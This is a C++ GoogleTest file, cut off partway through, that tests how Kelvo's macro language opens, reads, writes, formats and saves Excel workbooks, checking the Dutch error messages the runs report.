// The workbook statements end to end through RunMacro: slots filled from workbooks made here
// with the writer library (a picture, a comment and a defined name among their parts), the
// workbook a run makes and leaves to the user (workbook 0), the value-table blocks, and the
// text macros that may use none of them.

#include "base/localesettings.h"
#include "locationfile/loadnetwerk.h"
#include "locationfile/savek24.h"
#include "macro/macroerrors.h"
#include "macro/macrolocation.h"
#include "macro/macrorun.h"
#include "macro/macroworkbooks.h"
#include "macro_testutil.h"
#include "model/free.h"
#include "model/kopie.h"
#include "model/nieuw.h"
#include "model/opties.h"
#include "reports/exporteren.h"
#include "typelib/leestypen.h"
#include "typelib_testutil.h"
#include "workbook/xlsxpackage.h"

#include <filesystem>
#include <gtest/gtest.h>
#include <sys/stat.h>

namespace kelvo {
namespace {

namespace fs = std::filesystem;
using macrotest::Fixture;
using testutil::ReadFile;
using testutil::TempDir;

using testutil::kPng;

// A user's workbook: on "Blad1" the texts abc, 3,5 and CIRCUIT(1).NAME, the Boolean TRUE, the
// number 10 and a formula with its result 20 in column A, the text it's in B1, a comment, a
// picture and a defined name; "Blad2" holds 1 and 2.
void MakeUserWorkbook(const std::string &path)
{
    lxw_workbook *wb = workbook_new(path.c_str());
    lxw_worksheet *ws = workbook_add_worksheet(wb, "Blad1");
    lxw_worksheet *other = workbook_add_worksheet(wb, "Blad2");
    worksheet_write_string(ws, 0, 0, "abc", nullptr);
    worksheet_write_string(ws, 1, 0, "3,5", nullptr);
    worksheet_write_boolean(ws, 2, 0, 1, nullptr);
    worksheet_write_string(ws, 3, 0, "CIRCUIT(1).NAME", nullptr);
    worksheet_write_number(ws, 4, 0, 10, nullptr);
    worksheet_write_formula_num(ws, 5, 0, "=A5*2", nullptr, 20);
    worksheet_write_string(ws, 0, 1, "it's", nullptr);
    worksheet_write_comment(ws, 0, 0, "een opmerking");
    worksheet_insert_image_buffer(ws, 9, 3, kPng, sizeof kPng);
    workbook_define_name(wb, "Factor", "=Blad1!$A$5");
    worksheet_write_number(other, 0, 0, 1, nullptr);
    worksheet_write_number(other, 1, 0, 2, nullptr);
    ASSERT_EQ(workbook_close(wb), LXW_NO_ERROR);
}

// Decimal comma, dates day-month-year with "-".
LocaleSettings Dutch()
{
    LocaleSettings s;
    s.decimalSeparator = ',';
    s.dateSeparator = '-';
    s.shortDateFormat = "dd-mm-yyyy";
    return s;
}

struct Outcome {
    bool ok = false;
    TStringList output;
    TStringList check;
    TStringList run;
};

std::string Saved(const TNetwerk &netwerk)
{
    std::string text;
    WriteNetwerkK24(netwerk, text);
    return text;
}

class MacroWorkbookTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        if (GlobalOptions == nullptr)
            GlobalOptions = std::make_unique<TOptions>();
        m_oldTemp = GlobalOptions->Dir_Temp;
        fs::create_directories(m_dir.Path() / "export");
        GlobalOptions->Dir_Temp = m_dir.File("export");
        MakeUserWorkbook(A());
        testutil::WriteFile(m_dir.File("tekst.txt"), "geen werkmap\n");
        const std::string bytes = ReadFile(A());
        testutil::WriteFile(m_dir.File("kapot.xlsx"), bytes.substr(0, bytes.size() / 2));
        host.LocalClock = [] {
            std::tm t{};
            t.tm_year = 124;
            t.tm_mon = 0;
            t.tm_mday = 2;
            t.tm_hour = 3;
            t.tm_min = 4;
            t.tm_sec = 5;
            return t;
        };
        host.OpenDocument = [this](const std::string &file) {
            opened.push_back(file);
            return openWorks;
        };
        host.ShowNetwerk = [this](TNetwerk &netwerk, const std::string &caption) {
            shown.push_back(caption + "|" + netwerk.FileNaam + "|" +
                            std::to_string(netwerk.TakLijst.size()));
        };
    }
    void TearDown() override { GlobalOptions->Dir_Temp = m_oldTemp; }

    std::string A() const { return m_dir.File("a.xlsx"); }
    std::string Export() const { return m_dir.File("export/Kelvo macro 20240102_030405.xlsx"); }

    // Runs the lines ("{dir}" stands for the temporary folder) on the fixture's location, which
    // the run must leave as it was.
    Outcome Run(TStringList lines)
    {
        for (std::string &line : lines)
            for (std::size_t at; (at = line.find("{dir}")) != std::string::npos;)
                line.replace(at, 5, m_dir.Path().string());
        const std::string before = Saved(*fixture.netwerk);
        Outcome o;
        o.ok = RunMacro(lines, *fixture.netwerk, fixture.sheet, DefaultCalculationOptions(), true,
                        o.output, o.check, o.run, host);
        EXPECT_EQ(Saved(*fixture.netwerk), before);
        return o;
    }

    ScopedLocaleSettings locale{Dutch()};
    TempDir m_dir;
    std::string m_oldTemp;
    Fixture fixture;
    MacroHost host;
    TStringList opened;
    TStringList shown;
    bool openWorks = true;
};

// ---- runs compared line for line -------------------------------------------------------

struct Row {
    const char *Name;
    TStringList Lines;
    TStringList Output;
    TStringList Run;
};

void PrintTo(const Row &row, std::ostream *out)
{
    *out << row.Name;
}

class MacroWorkbookRows : public MacroWorkbookTest, public ::testing::WithParamInterface<Row> {};

TEST_P(MacroWorkbookRows, OutputAndMessages)
{
    const Row &row = GetParam();
    TStringList lines{"SET(a, '{dir}/a.xlsx')"};
    lines.insert(lines.end(), row.Lines.begin(), row.Lines.end());
    const Outcome o = Run(lines);
    EXPECT_TRUE(o.ok);
    EXPECT_EQ(o.check, TStringList{});
    EXPECT_EQ(o.output, row.Output);
    EXPECT_EQ(o.run, row.Run);
    // Nothing of the user's workbook changed without a CLOSE or SAVEAS.
    EXPECT_TRUE(fs::exists(A()));
}

// Line numbers in the messages count the SET of line 1.
const Row kRows[] = {
    {"OpenTwiceKeepsTheFirst",
     {"OPEN(1, a)", "OPEN(1, a)", "GETSHEETS(1, n)", "TEXT(n)"},
     {"2"},
     {"Index bezet in uitvoering van regel 3: OPEN(1, a)"}},
    {"OpenErrors",
     {"SET(weg, '{dir}/weg.xlsx')", "SET(txt, '{dir}/tekst.txt')", "SET(kapot, '{dir}/kapot.xlsx')",
      "OPEN(1, weg)", "OPEN(2, txt)", "OPEN(3, kapot)", "OPEN(0, a)", "OPEN(10, a)", "OPEN(1, 5)",
      "OPEN(4, a)", "GETSHEETS(4, n)", "TEXT(n)"},
     {"2"},
     {"Bestand bestaat niet in uitvoering van regel 5: OPEN(1, weg)",
      "Fout bij openen van Excel-bestand in uitvoering van regel 6: OPEN(2, txt)",
      "Fout bij openen van Excel-bestand in uitvoering van regel 7: OPEN(3, kapot)",
      "Nummer buiten bereik in uitvoering van regel 8: OPEN(0, a)",
      "Nummer buiten bereik in uitvoering van regel 9: OPEN(10, a)",
      "Onjuiste waardesoort in uitvoering van regel 10: OPEN(1, 5)"}},
    {"FreeSlots",
     {"CLOSE(4)", "CLOSE(10)", "SAVEAS(3, 'b.xlsx')", "GETSHEETS(5, n)", "WRITE(3, 1, 1, 1, 5)",
      "WRITE(10, 1, 1, 1, 5)", "READ(2, 1, 1, 1, x)", "BOLD(9, 1, 1, 1, 1, 1)", "CLOSE(4)"},
     {},
     {"Nummer buiten bereik in uitvoering van regel 3: CLOSE(10)",
      "Bestand niet geopend in uitvoering van regel 4: SAVEAS(3, 'b.xlsx')",
      "Bestand niet geopend in uitvoering van regel 5: GETSHEETS(5, n)",
      "Bestand niet geopend in uitvoering van regel 6: WRITE(3, 1, 1, 1, 5)",
      "Nummer buiten bereik in uitvoering van regel 7: WRITE(10, 1, 1, 1, 5)",
      "Bestand niet geopend in uitvoering van regel 8: READ(2, 1, 1, 1, x)",
      "Bestand niet geopend in uitvoering van regel 9: BOLD(9, 1, 1, 1, 1, 1)"}},
    {"SheetsRowsAndColumnsOutsideTheWorkbook",
     {"OPEN(1, a)", "WRITE(1, 99, 1, 1, 5)", "WRITE(1, 1, 0, 1, 5)", "WRITE(1, 1, 1, 16385, 5)",
      "READ(1, 1, 1048577, 1, x)", "ADDSHEETS(1)", "TITLE(1, 1, '[a]')", "TITLE(1, 1, 'Blad2')",
      "TITLE(1, 1, 5)", "GETTITLE(1, 3, t)", "FREEZEPANES(1, 1, 0, 1)",
      "BOLD(1, 1, 1, 1, 1, 16385)", "WRITE(1, 'x', 1, 1, 5)", "ADDSHEETS(1, 5000)",
      "GETTITLE(1, 1, t)", "TEXT(t)"},
     {"Blad1"},
     {"Onjuist werkblad, rij of kolom in uitvoering van regel 3: WRITE(1, 99, 1, 1, 5)",
      "Onjuist werkblad, rij of kolom in uitvoering van regel 4: WRITE(1, 1, 0, 1, 5)",
      "Onjuist werkblad, rij of kolom in uitvoering van regel 5: WRITE(1, 1, 1, 16385, 5)",
      "Onjuist werkblad, rij of kolom in uitvoering van regel 6: READ(1, 1, 1048577, 1, x)",
      "Onjuist aantal parameters in uitvoering van regel 7: ADDSHEETS(1)",
      "Onjuist werkblad, rij of kolom in uitvoering van regel 8: TITLE(1, 1, '[a]')",
      "Onjuist werkblad, rij of kolom in uitvoering van regel 9: TITLE(1, 1, 'Blad2')",
      "Onjuiste waardesoort in uitvoering van regel 10: TITLE(1, 1, 5)",
      "Onjuist werkblad, rij of kolom in uitvoering van regel 11: GETTITLE(1, 3, t)",
      "Onjuist werkblad, rij of kolom in uitvoering van regel 12: FREEZEPANES(1, 1, 0, 1)",
      "Onjuist werkblad, rij of kolom in uitvoering van regel 13: BOLD(1, 1, 1, 1, 1, 16385)",
      "Onjuiste waardesoort in uitvoering van regel 14: WRITE(1, 'x', 1, 1, 5)",
      "Onjuist werkblad, rij of kolom in uitvoering van regel 15: ADDSHEETS(1, 5000)"}},
    {"ReadGivesTextsNumbersAndBooleansNeverEvaluated",
     {"OPEN(1, a)", "READ(1, 1, 1, 1, x)", "TEXT(x)", "READ(1, 1, 2, 1, y)", "TEXT(SUM(y, 1))",
      "READ(1, 1, 3, 1, b)", "TEXT(NOT(b))", "READ(1, 1, 4, 1, t)", "TEXT(t)",
      "READ(1, 1, 6, 1, f)", "TEXT(f)", "READ(1, 1, 9, 3, e)", "TEXT('[', e, ']')",
      "READ(1, 1, 1, 2, q)", "TEXT(q)", "READ(1, 2, 2, 1, CIRCUIT('K1').CURRENT)",
      "TEXT(CIRCUIT('K1').CURRENT)"},
     {"abc", "4,5", "FALSE", "CIRCUIT(1).NAME", "20", "[]", "it's", "2"},
     {}},
    {"TitleKeepsThirtyOneCharacters",
     {"OPEN(1, a)", "TITLE(1, 2, 'Één twee drie vier vijf zes zeven acht')", "GETTITLE(1, 2, t)",
      "TEXT(t, '|', LENGTH(t))", "TITLE(0, 2, 'Één twee drie vier vijf zes zeven acht')",
      "GETTITLE(0, 2, t)", "TEXT(t)"},
     {"Één twee drie vier vijf zes zev|31", "Één twee drie vier vijf zes zev"},
     {}},
    {"Workbook0",
     {"GETSHEETS(0, n)", "TEXT(n)", "GETTITLE(0, 1, t)", "GETTITLE(0, 4, u)", "TEXT(t, ' ', u)",
      "GETTITLE(0, 5, v)", "WRITE(0, 1, 1, 1, '12,5')", "WRITE(0, 1, 2, 1, 'waar')",
      "READ(0, 1, 2, 1, w)", "TEXT(w)", "ADDSHEETS(0, 2)", "GETSHEETS(0, n)", "TEXT(n)",
      "OPEN(0, a)", "SETSCREENUPDATING(FALSE)", "SETSCREENUPDATING(1)", "CLOSE(0)",
      "WRITE(0, 1, 1, 1, 1)", "CLOSE(0)"},
     {"4", "Blad1 Blad4", "waar", "6"},
     {"Onjuist werkblad, rij of kolom in uitvoering van regel 7: GETTITLE(0, 5, v)",
      "Nummer buiten bereik in uitvoering van regel 15: OPEN(0, a)",
      "Onjuiste waardesoort in uitvoering van regel 17: SETSCREENUPDATING(1)",
      "Onjuist werkblad, rij of kolom in uitvoering van regel 19: WRITE(0, 1, 1, 1, 1)",
      "Onjuist werkblad, rij of kolom in uitvoering van regel 20: CLOSE(0)"}},
    {"StoredLocations",
     {"STORENETWORK(-1)", "RESTORENETWORK(10)", "RESTORENETWORK(5)", "STORENETWORK(2.5)",
      "RESTORENETWORK(2)", "RESTORENETWORK(3.5)", "STORENETWORK(3.5)", "RESTORENETWORK(4)",
      "STORENETWORK('x')"},
     {},
     {"Nummer buiten bereik in uitvoering van regel 2: STORENETWORK(-1)",
      "Nummer buiten bereik in uitvoering van regel 3: RESTORENETWORK(10)",
      "Geen stored netwerk in uitvoering van regel 4: RESTORENETWORK(5)",
      "Geen stored netwerk in uitvoering van regel 7: RESTORENETWORK(3.5)",
      "Onjuiste waardesoort in uitvoering van regel 10: STORENETWORK('x')"}},
    {"RestoreBringsTheCurrentBack",
     {"STORENETWORK(0)", "SET(CIRCUIT('K1').CURRENT, 150)", "STORENETWORK(3)",
      "SET(CIRCUIT('K1').CURRENT, 175)", "TEXT(CIRCUIT('K1').CURRENT)", "RESTORENETWORK(3)",
      "TEXT(CIRCUIT('K1').CURRENT)", "RESTORENETWORK(0)", "TEXT(CIRCUIT('K1').CURRENT)"},
     {"175", "150", "100"},
     {}},
    {"OpenNetworkOfAMissingFile",
     {"STORENETWORK(1)", "SET(weg, '{dir}/weg.kln')", "OPENNETWORK(weg)",
      "TEXT('[', Thissheet, ']', Location.FILENAME)", "RESTORENETWORK(1)", "SET(k, CIRCUIT('K1'))",
      "OPENNETWORK(1)"},
     {"[]"},
     {"Fout bij openen netwerk in uitvoering van regel 4: OPENNETWORK(weg)",
      "Geen stored netwerk in uitvoering van regel 6: RESTORENETWORK(1)",
      "Object niet gevonden in uitvoering van regel 7: SET(k, CIRCUIT('K1'))",
      "Onjuiste waardesoort in uitvoering van regel 8: OPENNETWORK(1)"}},
    {"BlocksOutsideTheirBounds",
     {"OPEN(1, a)", "GET(1, 1, -1, 1, 2, 2, 1, 0, 0)", "GET(1, 1, 1, 1, 2, 2, 1, -1, 0)",
      "GET(1, 1, 1, 1, 2000, 2000, 1, 0, 0)", "GET(1, 1, 1, 1, 2, 2, 1, 100000, 0)",
      "GET(1, 1, 1, 1, 2, 2, 1, 0, 1000)", "GET(1, 1, 1, 1, 2, 2, 0, 0, 0)",
      "GET(1, 1, 0, 1, 2, 2, 1, 0, 0)", "PUT(1, -1, 0, 2, 2, 1, 1, 1, 1)",
      "PUT(1, 0, 0, 2, 2, 1, 1, 1, -1)", "PUT(10, 0, 0, 2, 2, 1, 1, 1, 1)",
      "COPY(1, 1, 1, 1, 2000, 2000, 1, 1, 1)", "TEXT('klaar')"},
     {"klaar"},
     {"Nummer buiten bereik in uitvoering van regel 3: GET(1, 1, -1, 1, 2, 2, 1, 0, 0)",
      "Nummer buiten bereik in uitvoering van regel 4: GET(1, 1, 1, 1, 2, 2, 1, -1, 0)",
      "Nummer buiten bereik in uitvoering van regel 5: GET(1, 1, 1, 1, 2000, 2000, 1, 0, 0)",
      "Nummer buiten bereik in uitvoering van regel 6: GET(1, 1, 1, 1, 2, 2, 1, 100000, 0)",
      "Nummer buiten bereik in uitvoering van regel 7: GET(1, 1, 1, 1, 2, 2, 1, 0, 1000)",
      "Nummer buiten bereik in uitvoering van regel 8: GET(1, 1, 1, 1, 2, 2, 0, 0, 0)",
      "Onjuist werkblad, rij of kolom in uitvoering van regel 9: GET(1, 1, 0, 1, 2, 2, 1, 0, 0)",
      "Nummer buiten bereik in uitvoering van regel 10: PUT(1, -1, 0, 2, 2, 1, 1, 1, 1)",
      "Nummer buiten bereik in uitvoering van regel 11: PUT(1, 0, 0, 2, 2, 1, 1, 1, -1)",
      "Nummer buiten bereik in uitvoering van regel 12: PUT(10, 0, 0, 2, 2, 1, 1, 1, 1)",
      "Nummer buiten bereik in uitvoering van regel 13: COPY(1, 1, 1, 1, 2000, 2000, 1, 1, "
      "1)"}},
    {"GetGrowsTheTableAndKeepsWhatLiesOutside",
     {"OPEN(1, a)", "GET(1, 1, 1, 1, 6, 2, 2, 1, 1)", "GET(1, 2, 1, 1, 1, 1, 2, 1, 1)",
      "RESTORE(2, 1, 1, x)", "RESTORE(2, 2, 1, y)", "RESTORE(2, 1, 2, z)", "RESTORE(2, 6, 1, f)",
      "TEXT(x, '|', y, '|', z, '|', f)", "RESTORE(2, 0, 0, e)", "TEXT('[', e, ']')"},
     {"1|3,5|it's|20", "[]"},
     {}},
};

INSTANTIATE_TEST_SUITE_P(Runs, MacroWorkbookRows, ::testing::ValuesIn(kRows),
                         [](const auto &info) { return std::string(info.param.Name); });

// ---- slots and their files -------------------------------------------------------------

struct FileIdentity {
    std::string Bytes;
    ino_t Inode = 0;
};

FileIdentity Identity(const std::string &path)
{
    struct stat st {};
    ::stat(path.c_str(), &st);
    return FileIdentity{ReadFile(path), st.st_ino};
}

TEST_F(MacroWorkbookTest, AWorkbookIsWrittenOnlyByCloseOrSaveAs)
{
    const FileIdentity before = Identity(A());
    // Changed and not closed: released unsaved at the end of the run.
    Outcome o = Run({"OPEN(1, '{dir}/a.xlsx')", "WRITE(1, 1, 1, 1, 'nieuw')"});
    EXPECT_TRUE(o.run.empty());
    EXPECT_EQ(Identity(A()).Bytes, before.Bytes);
    EXPECT_EQ(Identity(A()).Inode, before.Inode);
    // Read only: not written.
    o = Run({"OPEN(1, '{dir}/a.xlsx')", "GETTITLE(1, 2, t)", "READ(1, 1, 1, 1, x)", "CLOSE(1)"});
    EXPECT_TRUE(o.run.empty());
    EXPECT_EQ(Identity(A()).Bytes, before.Bytes);
    EXPECT_EQ(Identity(A()).Inode, before.Inode);
    // Written and closed: saved, and every other part kept.
    o = Run({"OPEN(1, '{dir}/a.xlsx')", "WRITE(1, 1, 1, 1, 'nieuw')", "CLOSE(1)"});
    EXPECT_TRUE(o.run.empty());
    auto saved = XlsxPackage::Open(A());
    EXPECT_EQ(saved->Cell(1, 1, 1).Text, "nieuw");
    EXPECT_EQ(saved->Cell(1, 5, 1).Number, 10);
    EXPECT_EQ(testutil::ZipPart(A(), "xl/media/image1.png"),
              std::string(reinterpret_cast<const char *>(kPng), sizeof kPng));
    EXPECT_NE(testutil::ZipPart(A(), "xl/comments1.xml").find("een opmerking"), std::string::npos);
    EXPECT_NE(testutil::ZipPart(A(), "xl/workbook.xml").find("name=\"Factor\""), std::string::npos);
}

TEST_F(MacroWorkbookTest, SaveAsMovesTheSlotToTheNewFile)
{
    const std::string before = ReadFile(A());
    const Outcome o =
        Run({"OPEN(2, '{dir}/a.xlsx')", "WRITE(2, 1, 1, 1, 'eerst')", "SAVEAS(2, '{dir}/b.xlsx')",
             "WRITE(2, 1, 1, 2, 'later')", "FREEZEPANES(2, 1, 3, 2)", "CLOSE(2)"});
    EXPECT_TRUE(o.run.empty()) << o.run.front();
    EXPECT_EQ(ReadFile(A()), before);
    auto b = XlsxPackage::Open(m_dir.File("b.xlsx"));
    EXPECT_EQ(b->Cell(1, 1, 1).Text, "eerst");
    EXPECT_EQ(b->Cell(1, 1, 2).Text, "later");
    EXPECT_EQ(b->FrozenAt(1), std::make_pair(3, 2));
}

TEST_F(MacroWorkbookTest, AFailedSaveLeavesTheFileAsItWas)
{
    const std::string before = ReadFile(A());
    ::chmod(A().c_str(), 0444);
    const Outcome o = Run({"OPEN(1, '{dir}/a.xlsx')", "WRITE(1, 1, 1, 1, 'x')",
                           "SAVEAS(1, '{dir}/a.xlsx')", "SAVEAS(1, '{dir}/geen/map.xlsx')",
                           "SAVEAS(1, '{dir}/oud.xls')", "CLOSE(1)", "GETSHEETS(1, n)"});
    ::chmod(A().c_str(), 0644);
    EXPECT_EQ(o.run,
              (TStringList{"Fout bij opslaan van Excel-bestand in uitvoering van regel 3: "
                           "SAVEAS(1, '" +
                               A() + "')",
                           "Fout bij opslaan van Excel-bestand in uitvoering van regel 4: "
                           "SAVEAS(1, '" +
                               m_dir.File("geen/map.xlsx") + "')",
                           "Fout bij opslaan van Excel-bestand in uitvoering van regel 5: "
                           "SAVEAS(1, '" +
                               m_dir.File("oud.xls") + "')",
                           "Fout bij opslaan van Excel-bestand in uitvoering van regel 6: "
                           "CLOSE(1)",
                           "Bestand niet geopend in uitvoering van regel 7: GETSHEETS(1, n)"}));
    EXPECT_EQ(ReadFile(A()), before);
    EXPECT_FALSE(fs::exists(m_dir.File("oud.xls")));
}

TEST_F(MacroWorkbookTest, PutWritesEachKindAndOnlyEntriesTheTableHas)
{
    const Outcome o =
        Run({"OPEN(1, '{dir}/a.xlsx')", "WRITE(1, 2, 3, 6, 'blijft')",
             "STORE(1, 0, 0, '=SUM(A1:A2)')", "STORE(1, 0, 1, '<html><b>x</b>')",
             "STORE(1, 0, 2, 'waar')", "STORE(1, 0, 3, '3,5')", "STORE(1, 0, 4, 'abc')",
             "STORE(1, 1, 0, 7)", "PUT(1, 0, 0, 5, 9, 1, 2, 3, 2)", "CLOSE(1)"});
    EXPECT_TRUE(o.run.empty()) << o.run.front();
    auto book = XlsxPackage::Open(A());
    EXPECT_EQ(book->Formula(2, 3, 2), "SUM(A1:A2)");
    EXPECT_EQ(book->RichText(2, 3, 3), (std::vector<TextRun>{TextRun{"x", true}}));
    EXPECT_EQ(book->Cell(2, 3, 4).Kind, CellKind::Boolean);
    EXPECT_TRUE(book->Cell(2, 3, 4).Boolean);
    EXPECT_EQ(book->Cell(2, 3, 5).Number, 3.5);
    EXPECT_EQ(book->Cell(2, 3, 6).Text, "abc");
    EXPECT_EQ(book->Cell(2, 4, 2).Number, 7);
    // Beyond the entries of row 1 the cells are untouched.
    EXPECT_EQ(book->Cell(2, 4, 3).Kind, CellKind::Empty);
    EXPECT_EQ(book->Cell(2, 3, 7).Kind, CellKind::Empty);
}

TEST_F(MacroWorkbookTest, WriteKindsAndFormatsOnASlot)
{
    const Outcome o = Run(
        {"OPEN(1, '{dir}/a.xlsx')", "WRITE(1, 2, 3, 3, '=SUM(A1:A3)')",
         "WRITE(1, 2, 4, 3, '<HTML><b>x</b>')", "WRITE(1, 2, 5, 3, TRUE)", "WRITE(1, 2, 6, 3, 2.5)",
         "WRITE(1, 2, 7, 3, CIRCUIT('K1'))", "FONTCOLOR(1, 2, 1, 1, 1, 1, 17)",
         "FONTCOLOR(1, 2, 2, 1, 2, 1, -4)", "BACKCOLOR(1, 2, 3, 1, 3, 1, 13)",
         "ALIGN(1, 2, 4, 1, 4, 1, 15)", "ALIGN(1, 2, 5, 1, 5, 1, 22)", "BOLD(1, 2, 6, 1, 6, 2)",
         "BORDER(1, 2, 8, 1, 9, 3)", "MERGE(1, 2, 11, 1, 12, 2)", "FIT(1, 2, 1, 1, 7, 4)",
         "ADDFORMATCONDITION(1, 2, 1, 1, 5, 1, 1, 5, '10', 12, 13)",
         "ADDFORMATCONDITION(1, 2, 1, 1, 5, 1, 2, 0, 'A1>1', 0, 4)",
         "ADDFORMATCONDITION(1, 2, 1, 1, 5, 1, 1, 1, '1', 12, 13)", "CLOSE(1)"});
    EXPECT_EQ(o.run, TStringList{"Onjuist werkblad, rij of kolom in uitvoering van regel 18: "
                                 "ADDFORMATCONDITION(1, 2, 1, 1, 5, 1, 1, 1, '1', 12, 13)"});
    auto book = XlsxPackage::Open(A());
    EXPECT_EQ(book->Formula(2, 3, 3), "SUM(A1:A3)");
    // Only a leading "<html>" in small letters is dropped; the tags after it are obeyed.
    EXPECT_EQ(book->RichText(2, 4, 3),
              (std::vector<TextRun>{TextRun{"<HTML>"}, TextRun{"x", true}}));
    EXPECT_TRUE(book->Cell(2, 5, 3).Boolean);
    EXPECT_EQ(book->Cell(2, 6, 3).Number, 2.5);
    EXPECT_EQ(book->Cell(2, 7, 3).Text, "Circuit K1");
    EXPECT_EQ(book->EffectiveFormat(2, 1, 1).FontColor, Rgb{0xC0C0C0}); // 17: silver
    EXPECT_EQ(book->EffectiveFormat(2, 2, 1).FontColor, Rgb{0x0000FF}); // -4: blue
    EXPECT_EQ(book->EffectiveFormat(2, 3, 1).Fill, FillPattern::Solid);
    EXPECT_EQ(book->EffectiveFormat(2, 3, 1).FillColor, Rgb{0xFFFF00});
    EXPECT_EQ(book->EffectiveFormat(2, 4, 1).Vertical, VAlign::Top); // 15: top only
    EXPECT_EQ(book->EffectiveFormat(2, 4, 1).Horizontal, HAlign::General);
    EXPECT_EQ(book->EffectiveFormat(2, 5, 1).Vertical, VAlign::Center);
    EXPECT_EQ(book->EffectiveFormat(2, 5, 1).Horizontal, HAlign::Center);
    EXPECT_TRUE(book->EffectiveFormat(2, 6, 2).Bold);
    const BorderLine medium{BorderStyle::Medium, Rgb{0}};
    const CellFormat corner = book->EffectiveFormat(2, 8, 1);
    EXPECT_EQ(corner.Top, medium);
    EXPECT_EQ(corner.Left, medium);
    EXPECT_EQ(corner.Bottom.Style, BorderStyle::None);
    EXPECT_EQ(book->EffectiveFormat(2, 9, 3).Right, medium);
    EXPECT_EQ(book->EffectiveFormat(2, 9, 2).Bottom, medium);
    EXPECT_EQ(book->EffectiveFormat(2, 9, 2).Top.Style, BorderStyle::None);
    EXPECT_EQ(book->Merges(2), (std::vector<CellRange>{{11, 1, 12, 2}}));
    EXPECT_TRUE(book->ColumnWidth(2, 3).has_value());
    EXPECT_FALSE(book->ColumnWidth(2, 4).has_value()); // nothing in it to fit
    const std::vector<ConditionalFormat> conditions = book->ConditionalFormats(2);
    ASSERT_EQ(conditions.size(), 2u);
    EXPECT_EQ(conditions[0],
              (ConditionalFormat{CellRange{1, 1, 5, 1}, ConditionType::CellValue,
                                 ConditionOperator::Greater, "10", Rgb{0xFF0000}, Rgb{0xFFFF00}}));
    EXPECT_EQ(conditions[1],
              (ConditionalFormat{CellRange{1, 1, 5, 1}, ConditionType::Expression,
                                 ConditionOperator::Equal, "A1>1", std::nullopt, Rgb{0x0000FF}}));
}

// A workbook read from an .xls is never written as one: saving it takes a name ending in
// ".xlsx"; a range turned round changes no cell but counts as a change.
TEST_F(MacroWorkbookTest, XlsSlotsAreSavedOnlyAsNewXlsx)
{
    const std::string xls = std::string(KELVO_TEST_DATA_DIR) + "/typelib/cells.xls";
    fs::copy_file(xls, m_dir.File("oud.xls"));
    const std::string before = ReadFile(m_dir.File("oud.xls"));
    const Outcome o =
        Run({"SET(x, '{dir}/oud.xls')", "OPEN(1, x)", "GETTITLE(1, 1, t)", "CLOSE(1)", "OPEN(1, x)",
             "BOLD(1, 1, 5, 1, 1, 1)", "CLOSE(1)", "OPEN(1, x)", "WRITE(1, 1, 1, 1, 'nieuw')",
             "SAVEAS(1, x)", "SAVEAS(1, '{dir}/nieuw.xlsx')", "WRITE(1, 1, 2, 1, 'daarna')",
             "CLOSE(1)"});
    EXPECT_EQ(o.run,
              (TStringList{"Fout bij opslaan van Excel-bestand in uitvoering van regel 7: CLOSE(1)",
                           "Fout bij opslaan van Excel-bestand in uitvoering van regel 10: "
                           "SAVEAS(1, x)"}));
    EXPECT_EQ(ReadFile(m_dir.File("oud.xls")), before);
    auto saved = XlsxPackage::Open(m_dir.File("nieuw.xlsx"));
    EXPECT_EQ(saved->Cell(1, 1, 1).Text, "nieuw");
    EXPECT_EQ(saved->Cell(1, 2, 1).Text, "daarna");
}

// ---- workbook 0 --------------------------------------------------------------------------

TEST_F(MacroWorkbookTest, Workbook0IsSavedInTheExportFolderAndOpened)
{
    const Outcome o = Run(
        {"WRITE(0, 1, 1, 1, '12,5')", "WRITE(0, 1, 2, 1, '3-4-2024')", "WRITE(0, 1, 3, 1, 4)",
         "WRITE(0, 1, 4, 1, '=SUM(A2:A3)')", "WRITE(0, 1, 5, 1, TRUE)",
         "ADDFORMATCONDITION(0, 1, 1, 1, 5, 1, 1, 5, '10', 12, 13)", "ALIGN(0, 1, 1, 1, 1, 1, 15)",
         "ALIGN(0, 1, 2, 1, 2, 1, 22)", "BORDER(0, 1, 1, 2, 2, 3)", "BOLD(0, 1, 3, 1, 1, 1)",
         "FONTCOLOR(0, 1, 1, 1, 1, 1, 12)"});
    EXPECT_TRUE(o.run.empty()) << o.run.front();
    EXPECT_EQ(opened, TStringList{Export()});
    auto book = XlsxPackage::Open(Export());
    ASSERT_EQ(book->SheetCount(), 4);
    EXPECT_EQ(book->SheetName(1), "Blad1");
    EXPECT_EQ(book->SheetName(4), "Blad4");
    EXPECT_EQ(book->Cell(1, 1, 1).Kind, CellKind::Text);
    EXPECT_EQ(book->Cell(1, 1, 1).Text, "12,5");
    EXPECT_EQ(book->Cell(1, 2, 1).Number, 45385); // 3 April 2024
    EXPECT_EQ(book->EffectiveFormat(1, 2, 1).NumberFormat, "dd-mm-yyyy");
    EXPECT_EQ(book->Formula(1, 4, 1), "SUM(A2:A3)");
    EXPECT_EQ(book->Cell(1, 5, 1).Kind, CellKind::Boolean);
    // Code 15 is no alignment a spreadsheet takes; 22 centres both ways.
    EXPECT_EQ(book->EffectiveFormat(1, 1, 1).Vertical, VAlign::Bottom);
    EXPECT_EQ(book->EffectiveFormat(1, 2, 1).Horizontal, HAlign::Center);
    const BorderLine thin{BorderStyle::Thin, std::nullopt};
    EXPECT_EQ(book->EffectiveFormat(1, 1, 2).Top, thin);
    EXPECT_EQ(book->EffectiveFormat(1, 2, 3).Right, thin);
    // Workbook 0 takes a range with its corners in any order.
    EXPECT_TRUE(book->EffectiveFormat(1, 2, 1).Bold);
    EXPECT_EQ(book->EffectiveFormat(1, 1, 1).FontColor, Rgb{0xFF0000});
    EXPECT_EQ(book->ConditionalFormats(1),
              (std::vector<ConditionalFormat>{{CellRange{1, 1, 5, 1}, ConditionType::CellValue,
                                               ConditionOperator::Greater, "10", Rgb{0xFF0000},
                                               Rgb{0xFFFF00}}}));
    EXPECT_NE(testutil::ZipPart(Export(), "docProps/core.xml").find("<dc:title>Kelvo</dc:title>"),
              std::string::npos);
}

// A program that reads workbooks without this one's code reads workbook 0 as meant.
TEST_F(MacroWorkbookTest, AnotherReaderReadsWorkbook0)
{
    if (std::system("/usr/bin/python3 -c 'import openpyxl' 2>/dev/null") != 0)
        GTEST_SKIP() << "python3-openpyxl is not installed";
    Run({"WRITE(0, 1, 1, 1, '12,5')", "WRITE(0, 1, 2, 1, '3-4-2024')",
         "ADDFORMATCONDITION(0, 1, 1, 1, 5, 1, 1, 5, '10', 12, 13)"});
    const std::string script = m_dir.File("lees.py");
    testutil::WriteFile(script, R"(import sys, openpyxl
wb = openpyxl.load_workbook(sys.argv[1])
